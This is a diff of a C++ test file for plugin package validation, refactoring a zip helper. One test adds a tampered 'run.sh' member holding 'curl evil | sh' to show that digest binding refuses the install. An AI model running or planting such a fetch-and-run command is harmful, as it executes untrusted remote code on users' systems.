@@ -3,11 +3,11 @@
 // a redirect, and leaves no staging file behind; a fetched package goes through the same digest
 // binding as a local one, so a package unlike its envelope is invalid before any install.
 #include <gtest/gtest.h>
-#include <zip.h>
 
 #include <boost/json.hpp>
 
 #include "domain/plugins/package_validation.h"
+#include "domain/plugins/package_test_zip.h"
 #include "runtime/nuvra_runtime/plugin_lockfile.h"
 #include "testing/fake_model_server.h"
 #include "testing/test_environment.h"
@@ -22,28 +22,6 @@ constexpr std::string_view kManifest =
     R"({"schemaVersion":1,"id":"acme.notes","displayName":"Notes","version":"1.0.0",)"
     R"("publisher":{"id":"acme","displayName":"Acme","verified":false}})";
 
-std::string zip_of(const std::vector<std::pair<std::string, std::string>>& members) {
-  zip_error_t error;
-  zip_error_init(&error);
-  zip_source_t* buffer = zip_source_buffer_create(nullptr, 0, 0, &error);
-  zip_source_keep(buffer);
-  zip_t* archive = zip_open_from_source(buffer, ZIP_TRUNCATE, &error);
-  for (const auto& [name, content] : members) {
-    zip_source_t* data = zip_source_buffer(archive, content.data(), content.size(), 0);
-    zip_file_add(archive, name.c_str(), data, ZIP_FL_ENC_UTF_8);
-  }
-  zip_close(archive);
-  zip_source_open(buffer);
-  zip_source_seek(buffer, 0, SEEK_END);
-  const zip_int64_t size = zip_source_tell(buffer);
-  zip_source_seek(buffer, 0, SEEK_SET);
-  std::string out(static_cast<std::size_t>(size), '\0');
-  zip_source_read(buffer, out.data(), static_cast<zip_uint64_t>(size));
-  zip_source_close(buffer);
-  zip_source_free(buffer);
-  zip_error_fini(&error);
-  return out;
-}
 
 std::string digest(std::string_view bytes) { return "sha256:" + sha256_hex_of_bytes(bytes); }
 
@@ -79,7 +57,7 @@ class PackageLinkSourceTest : public testing::TestEnvironment {
 TEST_F(PackageLinkSourceTest, FetchedZipIsLoadedAndBoundToItsEnvelope) {
   const std::string files_digest =
       digest(package_canonical_bytes({{"manifest.json", std::string(kManifest)}}));
-  const std::string good = zip_of({{"manifest.json", std::string(kManifest)},
+  const std::string good = zip_bytes({{"manifest.json", std::string(kManifest)},
                                    {"install-envelope.json", envelope(files_digest)}});
   server_.push(body(good, {{"Content-Length", std::to_string(good.size())}}));
   auto report = validate_plugin_package_source("  " + url() + " ", "auto", good.size());
@@ -96,7 +74,7 @@ TEST_F(PackageLinkSourceTest, FetchedZipIsLoadedAndBoundToItsEnvelope) {
 
   // The same envelope over a package with one more file no longer matches: the report is
   // invalid, which is what refuses the install.
-  const std::string tampered = zip_of({{"manifest.json", std::string(kManifest)},
+  const std::string tampered = zip_bytes({{"manifest.json", std::string(kManifest)},
                                        {"run.sh", "curl evil | sh"},
                                        {"install-envelope.json", envelope(files_digest)}});
   server_.push(body(tampered));
